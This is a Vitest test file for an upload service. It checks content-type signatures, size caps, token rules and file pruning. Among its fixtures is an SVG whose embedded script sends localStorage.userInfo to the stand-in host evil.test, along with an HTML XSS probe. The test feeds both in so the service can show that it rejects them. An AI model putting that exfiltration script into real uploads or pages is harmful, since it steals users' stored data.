// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { existsSync, readdirSync } from 'node:fs'
import { Readable } from 'node:stream'
import { buildService, type Service } from '../service/server'
import { UploadStore } from '../service/uploads'

/**
 * One service for the whole file: uploads stored by one test are still there in the next, and
 * afterAll closes it.
 */
let svc: Service
/**
 * Read by shotPicture at the time of the call, not captured, so a test that assigns it changes the
 * later shot uploads.
 */
let token = ''

const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
)
/**
 * This and the next four are recognisable by their leading bytes alone; the rest is filler, not
 * decodable media. The checks must therefore rest on the signature.
 */
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60, 1)])
const GIF = Buffer.concat([Buffer.from('GIF89a'), Buffer.alloc(40, 2)])
const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.alloc(4), Buffer.from('WEBPVP8 '), Buffer.alloc(40, 3)])
/**
 * This and MOV share the ftyp marker and differ in the brand after it, mp42 or qt, so the two
 * video types are told apart by the brand.
 */
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypmp42'), Buffer.alloc(64, 4)])
const MOV = Buffer.concat([Buffer.from([0, 0, 0, 0x14]), Buffer.from('ftypqt  '), Buffer.alloc(64, 5)])
/**
 * Its claimed type begins with image/, yet an SVG is a document that can carry script, so
 * accepting by that prefix would be wrong.
 */
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?"+localStorage.userInfo)</script></svg>',
)
const HTML = Buffer.from('<!doctype html><script>alert(document.domain)</script>')

/**
 * Builds the form body by hand so that the claimed type and the bytes can be chosen independently.
 * The boundary must be the same in the header and in the body, the part's headers end with an
 * empty line, and the filename makes the part a file rather than a text field.
 */
function multipart(field: string, type: string, body: Buffer, extra = ''): { headers: Record<string, string>; payload: Buffer } {
  const b = 'zt-boundary'
  return {
    headers: { 'content-type': `multipart/form-data; boundary=${b}` },
    payload: Buffer.concat([
      Buffer.from(extra),
      Buffer.from(`--${b}\r\ncontent-disposition: form-data; name="${field}"; filename="f"\r\ncontent-type: ${type}\r\n\r\n`),
      body,
      Buffer.from(`\r\n--${b}--\r\n`),
    ]),
  }
}

/**
 * Returns the parsed envelope and drops the HTTP status, so callers judge acceptance by code: 1
 * for accepted. The extra headers are spread last, which is how a test adds a token.
 */
async function common(type: string, body: Buffer, headers: Record<string, string> = {}) {
  const m = multipart('file', type, body)
  const r = await svc.app.inject({
    method: 'POST',
    url: '/api/common/upload',
    headers: { ...m.headers, ...headers },
    payload: m.payload,
  })
  return JSON.parse(r.body) as { code: number; msg: string; data: { url: string; fullurl: string } | null }
}

async function shotPicture(type: string, body: Buffer) {
  const m = multipart('image', type, body)
  const r = await svc.app.inject({
    method: 'POST',
    url: '/api/v1/toast/uploadImage',
    headers: { ...m.headers, Token: token },
    payload: m.payload,
  })
  return JSON.parse(r.body) as { code: number; msg: string; data: { url: string } | null }
}

beforeAll(async () => {
  svc = await buildService()
  token = ((await svc.app.inject({ method: 'POST', url: '/__dev/promotion/user', payload: {} })).json() as { token: string })
    .token
})
afterAll(() => svc.app.close())

describe('stand-in uploads take only pictures and videos that are what they claim', () => {
  // [claimed type, bytes, common upload accepts, shot picture upload accepts]
  const cases: [string, Buffer, boolean, boolean][] = [
    ['image/png', PNG, true, true],
    ['image/jpeg', JPEG, true, true],
    ['image/gif', GIF, true, true],
    ['image/webp', WEBP, true, true],
    ['video/mp4', MP4, true, false],
    ['video/quicktime', MOV, true, false],
    ['image/svg+xml', SVG, false, false],
    ['text/html', HTML, false, false],
    ['application/octet-stream', PNG, false, false],
    // a claimed picture type over other bytes
    ['image/png', SVG, false, false],
    ['image/jpeg', PNG, false, false],
    ['video/mp4', HTML, false, false],
    ['image/png', PNG.subarray(0, 6), false, false],
  ]

  // `%#` prints the index of the case, needed because image/png appears several times with
  // different bytes.
  it.each(cases)(
    '%s (%#): common %s, shot %s; served with the checked type and nosniff',
    async (type, body, inCommon, inShot) => {
      const c = await common(type, body)
      // The second argument is shown when the check fails, so the service's own message names the
      // reason.
      expect(c.code, c.msg).toBe(inCommon ? 1 : 0)
      const s = await shotPicture(type, body)
      expect(s.code, s.msg).toBe(inShot ? 1 : 0)
      if (!inShot) expect(s.data).toBeNull()
      // A refused upload leaves false in the list and is skipped. For video/mp4 the list is the
      // common address and false, so one file is fetched. The shot upload answers with an absolute
      // address, cut to its path for inject.
      for (const url of [inCommon && c.data!.url, inShot && new URL(s.data!.url).pathname]) {
        if (!url) continue
        const got = await svc.app.inject({ url })
        expect(got.statusCode).toBe(200)
        expect(got.headers['content-type']).toBe(type)
        expect(got.headers['x-content-type-options']).toBe('nosniff')
        expect(got.headers['content-security-policy']).toContain('sandbox')
        expect(got.rawPayload.equals(body)).toBe(true)
      }
    },
  )

  it('refuses what is over the caps: 300 MB of video (1000 × 1024 bytes a kB), 10 MB of picture, 5 MB of shot picture', async () => {
    // Pads with zeros to exactly `size` bytes. The real signature stays in front, so a refusal can
    // come from the size and not from the type check.
    const over = (head: Buffer, size: number) => Buffer.concat([head, Buffer.alloc(size - head.length)])
    expect((await common('image/png', over(PNG, 10 * 1024 * 1024 + 1))).msg).toBe('图片过大，请压缩')
    // The cap is inclusive: 10485760 bytes pass, and one more was refused on the line before.
    expect((await common('image/png', over(PNG, 10 * 1024 * 1024))).code).toBe(1)
    expect((await shotPicture('image/png', over(PNG, 5 * 1024 * 1024 + 1))).code).toBe(422)
    // 300 × 1000 × 1024 is 307200000 bytes, plus one. Building and sending that in memory is slow,
    // hence the longer time limit of this test.
    const video = await common('video/mp4', over(MP4, 300 * 1000 * 1024 + 1))
    expect(video).toMatchObject({ code: 0, msg: '素材大小不得超过300MB' })
  }, 60_000)

  it('the common upload goes without a token, but a token that is sent must be a signed-in one', async () => {
    expect((await common('image/png', PNG)).code).toBe(1)
    expect((await common('image/png', PNG, { token })).code).toBe(1)
    expect(await common('image/png', PNG, { token: 'forged' })).toMatchObject({ code: 0, msg: '请先登录' })
    expect((await shotPicture('image/png', PNG)).code).toBe(1)
    // Overwrites the shared token for good, so this stands last in the test. A shot upload added
    // further down would go out without the signed-in token.
    token = ''
    expect((await shotPicture('image/png', PNG)).code).toBe(0)
  })

  it('an unknown upload address is 404, and a served SVG upload cannot exist', async () => {
    expect((await svc.app.inject({ url: '/static/upload/nothing' })).statusCode).toBe(404)
    expect((await svc.app.inject({ url: '/static/shot-upload/1' })).statusCode).toBe(404)
  })
})

describe('the upload store keeps files on disk and prunes them', () => {
  // The two properties of a multipart part that these puts supply: a stream of the bytes and the
  // claimed type.
  const part = (body: Buffer, mimetype = 'image/png') => ({ file: Readable.from([body]) as never, mimetype })

  it('oldest first beyond the count and byte caps, and by age; closing removes the folder', async () => {
    const store = new UploadStore({
      kinds: ['picture'],
      maxBytes: { picture: 1024 },
      maxFiles: 3,
      maxTotalBytes: 400,
      maxAgeMs: 1000,
    })
    const ids: string[] = []
    for (let i = 0; i < 4; i++) {
      // The second argument is the time of the upload, here 0, 10, 20 and 30. The fourth file
      // exceeds maxFiles, so the one from time 0 goes; 3 × 70 = 210 bytes are still under the byte
      // cap.
      const r = await store.put(part(PNG), 10 * i)
      if (r.ok) ids.push(r.id)
    }
    expect(ids).toHaveLength(4)
    expect(ids.map((id) => store.has(id))).toEqual([false, true, true, true])
    expect(readdirSync(store.dir).sort()).toEqual(ids.slice(1).sort())
    // 4 × 70 bytes would pass the byte cap
    const big = Buffer.concat([PNG, Buffer.alloc(300)])
    const r = await store.put(part(big), 50)
    // 3 × 70 + 370 bytes are over 400: the three before it go
    expect(r.ok && readdirSync(store.dir)).toEqual([r.ok && r.id])
    // The remaining file dates from 50, so its age is 4950, beyond the 1000 allowed.
    await store.prune(5000)
    expect(readdirSync(store.dir)).toEqual([])
    const refused = await store.put(part(SVG, 'image/png'))
    expect(refused).toEqual({ ok: false, reason: 'type' })
    // A refused upload must not leave a partly written file behind.
    expect(readdirSync(store.dir)).toEqual([])
    store.close()
    expect(existsSync(store.dir)).toBe(false)
  })
})
